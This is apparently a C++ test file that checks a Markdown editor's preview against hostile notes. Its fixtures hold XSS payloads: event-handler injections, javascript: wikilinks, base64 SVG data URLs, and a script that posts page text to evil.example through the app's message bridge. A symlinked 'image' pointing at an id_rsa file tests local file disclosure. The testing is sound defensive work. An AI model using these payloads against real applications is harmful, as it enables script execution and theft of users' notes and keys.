// Hostile documents through every page the preview makes of a note: the body
// fragment, the preview page and the hover card, and the preview page loaded
// for real with its bridge in place.
#include "preview/HoverPreview.h"
#include "preview/MarkdownPageRender.h"
#include "preview/PreviewPaneCoordinator.h"
#include "preview/PreviewPaneView.h"

#include "document/HTMLRenderer.h"
#include "document/MarkdownParser.h"
#include "document/ThemeManager.h"

#include "PageEvaluation.h"
#include "QStringPrinter.h"
#include "TestSupport.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

const QByteArray SecretBytes("SECRET-KEY-MATERIAL-0123456789\n");

// A page whose scripts would set the marker or post to the bridge.
QString svgWithScript()
{
    return QString::fromLatin1(
        QByteArray("<svg xmlns='http://www.w3.org/2000/svg' id='x' onload='window.__pwned=1'>"
                   "<script>window.webkit.messageHandlers.fileHandler.postMessage({type:'openURL',"
                   "url:'https://evil.example/'+document.body.innerText})</script></svg>")
            .toBase64());
}

// One hostile note per line of attack (each row of the vectors and
// their near variants).
QStringList hostileNotes()
{
    const QString svg = svgWithScript();
    return {
        "<img title=\"a src='pic.png' onerror=window.__pwned=1 b\" src=\"x\">",
        "<img alt='src=\"pic.png\" onerror=window.__pwned=1 x' src=pic.png>",
        "<svg><use href=\"data:image/svg+xml;base64," + svg + "#x\"/></svg>",
        "<svg><use xlink:href=\"data:image/svg+xml;base64," + svg + "#x\"></use></svg>",
        "<svg><use href=\"#a\"><set attributeName=\"href\" to=\"data:image/svg+xml;base64," + svg + "#x\"/></use></svg>",
        "<a href=\"data:text/html;base64," + svg + "\">d</a> [m](data:text/html;base64," + svg + ")",
        "<img src=\"data:text/html;base64," + svg + "\"> <img src=\"data:image/svg+xml;base64," + svg + "\">",
        "[[javascript:window.__pwned=1//]] [[ JavaScript:window.__pwned=1//|alias]]",
        "<div>[[x\" onmouseover=\"window.__pwned=1]]</div>",
        "![[javascript:window.__pwned=1//]]",
        "![host](host.png) <img src=\"host.png\"> ![renamed](renamed.png)",
        "[l](/a$b$c) [t](/x \"costs $5 or $6\") $5 <a title=\"x$\" href=\"y\">t</a>",
        "<img src=x onerror=window.__pwned=1><svg onload=window.__pwned=1></svg>",
        "<details open ontoggle=window.__pwned=1><summary>s</summary></details>",
    };
}

// Undoes the numeric and the few named character references a browser would
// read in a URL.
QString decodedValue(QString value)
{
    static const QRegularExpression numeric(QStringLiteral("&#(x?)([0-9a-fA-F]+);?"));
    QRegularExpressionMatch m;
    while ((m = numeric.match(value)).hasMatch()) {
        const uint code = m.captured(2).toUInt(nullptr, m.captured(1).isEmpty() ? 10 : 16);
        value.replace(m.capturedStart(), m.capturedLength(), QChar(char16_t(code)));
    }
    value.replace(QLatin1String("&colon;"), QLatin1String(":"), Qt::CaseInsensitive);
    value.replace(QLatin1String("&amp;"), QLatin1String("&"));
    QString out;
    for (const QChar c : std::as_const(value)) {
        if (c.unicode() > 0x20)
            out += c.toLower();
    }
    return out;
}

// Every fault of one page: event attributes, script URLs, data URLs outside
// images, bytes of a file that is not an image.
QStringList faultsOf(const QString &html)
{
    QStringList faults;
    static const QRegularExpression tag(QStringLiteral("<([a-zA-Z][^\\s/>]*)((?:[^>\"']|\"[^\"]*\"|'[^']*')*)>"));
    static const QRegularExpression attribute(
        QStringLiteral("([^\\s\"'>/=]+)(?:\\s*=\\s*(?:\"([^\"]*)\"|'([^']*)'|([^\\s>]+)))?"));
    for (auto tags = tag.globalMatch(html); tags.hasNext();) {
        const QRegularExpressionMatch t = tags.next();
        const QString name = t.captured(1).toLower();
        for (auto attributes = attribute.globalMatch(t.captured(2)); attributes.hasNext();) {
            const QRegularExpressionMatch a = attributes.next();
            const QString attributeName = a.captured(1).toLower();
            const QString value = decodedValue(a.captured(2) + a.captured(3) + a.captured(4));
            if (attributeName.startsWith(QLatin1String("on")))
                faults << "event attribute: " + t.captured(0).left(120);
            const bool scriptURL = value.startsWith(QLatin1String("javascript:")) || value.startsWith(QLatin1String("vbscript:"))
                                   || (attributeName == QLatin1String("style") && value.contains(QLatin1String("script:")));
            if (scriptURL)
                faults << "script URL: " + t.captured(0).left(120);
            const bool imageSource = name == QLatin1String("img")
                                     && (attributeName == QLatin1String("src") || attributeName == QLatin1String("srcset"))
                                     && value.startsWith(QLatin1String("data:image/"));
            if (value.contains(QLatin1String("data:")) && !imageSource)
                faults << "data URL: " + t.captured(0).left(120);
        }
    }
    if (html.contains(QString::fromLatin1(SecretBytes.trimmed()))
        || html.contains(QString::fromLatin1(SecretBytes.toBase64().left(24))))
        faults << QStringLiteral("bytes of a file that is not an image");
    return faults;
}

// The scripts of a page, which must be the ones the page wrapper writes.
QStringList scriptsOf(const QString &page)
{
    static const QRegularExpression script(QStringLiteral("<script\\b[^>]*>.*?</script>"),
                                           QRegularExpression::DotMatchesEverythingOption
                                               | QRegularExpression::CaseInsensitiveOption);
    QStringList scripts;
    for (auto it = script.globalMatch(page); it.hasNext();)
        scripts << it.next().captured(0);
    return scripts;
}

QString withoutScripts(QString page)
{
    static const QRegularExpression script(QStringLiteral("<script\\b[^>]*>.*?</script>"),
                                           QRegularExpression::DotMatchesEverythingOption
                                               | QRegularExpression::CaseInsensitiveOption);
    return page.remove(script);
}

class PreviewSafetyTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(folder.isValid() && outside.isValid());
        root = QDir(folder.path()).canonicalPath();
        QFile secret(outside.filePath(QStringLiteral("id_rsa")));
        ASSERT_TRUE(secret.open(QIODevice::WriteOnly) && secret.write(SecretBytes) == SecretBytes.size());
        secret.close();
        QFile renamed(root + QStringLiteral("/renamed.png"));
        ASSERT_TRUE(renamed.open(QIODevice::WriteOnly) && renamed.write(SecretBytes) == SecretBytes.size());
        renamed.close();
        ASSERT_TRUE(QFile::link(secret.fileName(), root + QStringLiteral("/host.png")));
        QImage picture(4, 4, QImage::Format_RGB32);
        picture.fill(Qt::red);
        ASSERT_TRUE(picture.save(root + QStringLiteral("/pic.png")));
    }

    QString previewPage(const QString &markdown) const
    {
        MarkdownPageRequest request;
        request.text = markdown;
        request.theme = ThemeManager::defaultTheme();
        request.documentBaseURL = QUrl::fromLocalFile(root);
        return renderMarkdownPage(MarkdownParser(), request).page;
    }

    QTemporaryDir folder;
    QTemporaryDir outside;
    QString root;
};

} // namespace

TEST_F(PreviewSafetyTest, HostileNotesThroughBodyPreviewPageAndHoverCard)
{
    const QStringList wrapperScripts = scriptsOf(previewPage(QStringLiteral("plain")));
    for (const QString &note : hostileNotes()) {
        HTMLRenderer renderer;
        renderer.documentBaseURL = QUrl::fromLocalFile(root);
        const QString body = renderer.renderBody(MarkdownParser().parse(note), ThemeManager::defaultTheme());
        const QString page = previewPage(note);
        const QString hover = HoverPreview::renderHoverPreview(note, QUrl::fromLocalFile(root));

        EXPECT_EQ(faultsOf(body), QStringList()) << note.toStdString() << "\n" << body.toStdString();
        EXPECT_EQ(scriptsOf(page), wrapperScripts) << note.toStdString();
        EXPECT_EQ(faultsOf(withoutScripts(page)), QStringList()) << note.toStdString();
        EXPECT_EQ(faultsOf(hover), QStringList()) << note.toStdString() << "\n" << hover.toStdString();
    }
}

TEST_F(PreviewSafetyTest, LoadedPageRunsNoDocumentScriptAndPostsNothing)
{
    const QString page = previewPage(hostileNotes().join(QLatin1String("\n\n")));

    PreviewPaneView::Inputs inputs;
    inputs.html = page;
    inputs.documentURL = QUrl::fromLocalFile(root + QStringLiteral("/note.md"));
    PreviewPaneView pane(inputs, nullptr);
    pane.resize(800, 600);
    pane.show();
    PreviewPaneCoordinator *coordinator = pane.coordinator();

    QStringList posted;
    coordinator->onWikilinkClick = [&](const QString &name) { posted << "click " + name; };
    coordinator->onWikilinkHover = [&](const QString &name, double, double) { posted << "hover " + name; };
    coordinator->fileActions.openExternalURL = [&](const QUrl &url) { posted << "openURL " + url.toString(); };
    coordinator->fileActions.openDocument = [&](const QString &path, const QString &) { posted << "open " + path; };
    coordinator->fileActions.showOpenPanel = [&] { posted << QStringLiteral("openPanel"); };
    coordinator->fileActions.newDocument = [&] { posted << QStringLiteral("newDocument"); };

    QSignalSpy finished(coordinator, &PreviewPaneCoordinator::pageLoadFinished);
    ASSERT_TRUE(waitUntil([&] { return finished.count() >= 1; }, 20000));
    ASSERT_TRUE(finished.at(0).at(0).toBool());

    // Every image has loaded or failed (their error handlers have had their
    // turn), then one more task lets queued events (toggle) run.
    ASSERT_TRUE(waitUntil(
        [&] {
            return evaluateInPage(coordinator, "Array.from(document.images).every(function (i) { return i.complete; })")
                .toBool();
        },
        20000));
    evaluateInPage(coordinator, "window.__settled = false; setTimeout(function () { window.__settled = true; }, 0);");
    ASSERT_TRUE(waitUntil([&] { return evaluateInPage(coordinator, "window.__settled === true").toBool(); }, 20000));
    // The bridge answers through the event loop: give its messages the same turn.
    QCoreApplication::processEvents();

    EXPECT_EQ(evaluateInPage(coordinator, "String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(evaluateInPage(coordinator, "document.querySelectorAll('[onerror],[onload],[onmouseover],[ontoggle]').length")
                  .toInt(),
              0);
    EXPECT_EQ(posted, QStringList());
    // The hostile notes are on the page (the test saw the real thing).
    EXPECT_GT(evaluateInPage(coordinator, "document.querySelectorAll('a.wikilink').length").toInt(), 2);
}
